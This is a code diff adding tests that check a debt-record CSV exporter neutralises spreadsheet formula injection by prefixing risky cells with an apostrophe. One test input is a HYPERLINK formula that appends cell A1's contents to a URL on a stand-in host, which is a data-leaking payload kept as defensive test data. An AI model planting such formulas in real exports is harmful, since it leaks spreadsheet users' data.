@@ -44,15 +44,44 @@ describe('debtsToCsv', () => {
     expect(row).toMatch(/^"a\rb",.*,"c\r"$/);
   });
 
+  // Text a spreadsheet would run as a formula is written as text; the amounts stay numbers.
+  it.each([
+    ['=HYPERLINK("http://x.example/?"&A1,"اضغط")', `"'=HYPERLINK(""http://x.example/?""&A1,""اضغط"")"`],
+    ['+213555123456', "'+213555123456"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(1)', "'@SUM(1)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', `"'\r=1"`],
+    [' =1', ' =1'],
+    ['a=1', 'a=1'],
+    ["'=1", "'=1"],
+    ['٠٥٥٥', '٠٥٥٥'],
+  ])('writes the text %j as %j in the name, phone and note', (text, cell) => {
+    const row = debtsToCsv(
+      [
+        debt({
+          partyName: text,
+          partyPhone: text,
+          note: text,
+          amountCents: 150050,
+          payments: [payment(50, NOW)],
+        }),
+      ],
+      NOW,
+    ).split('\r\n')[1];
+    expect(row).toBe(`${cell},${cell},ما لي,1500.50,0.50,1500,مسدّد جزئيًا,2025-01-01,,customer,${cell}`);
+  });
+
   const cellText = fc.string({
     unit: fc.oneof(
-      fc.constantFrom(',', '"', '\r', '\n', ' ', 'ا', 'ّ', '٫', '،', '\r\n'),
+      fc.constantFrom(',', '"', '\r', '\n', ' ', 'ا', 'ّ', '٫', '،', '\r\n', '=', '+', '-', '@', '\t', "'"),
       fc.string({ maxLength: 1 }),
     ),
     maxLength: 20,
   });
 
-  it('parses back, with a real CSV reader, to exactly the cells written', () => {
+  it('parses back, with a real CSV reader, to exactly the cells written, formulas made text', () => {
+    const asText = (s: string) => (/^[=+\-@\t\r]/.test(s) ? "'" + s : s);
     fc.assert(
       fc.property(
         fc.array(
@@ -70,7 +99,11 @@ describe('debtsToCsv', () => {
           rows.forEach((r, i) => {
             const cells = parsed.data[i + 1] ?? [];
             expect(cells).toHaveLength(11);
-            expect([cells[0], cells[1], cells[10]]).toEqual([r.name, r.phone ?? '', r.note]);
+            expect([cells[0], cells[1], cells[10]]).toEqual([
+              asText(r.name),
+              asText(r.phone ?? ''),
+              asText(r.note),
+            ]);
           });
         },
       ),
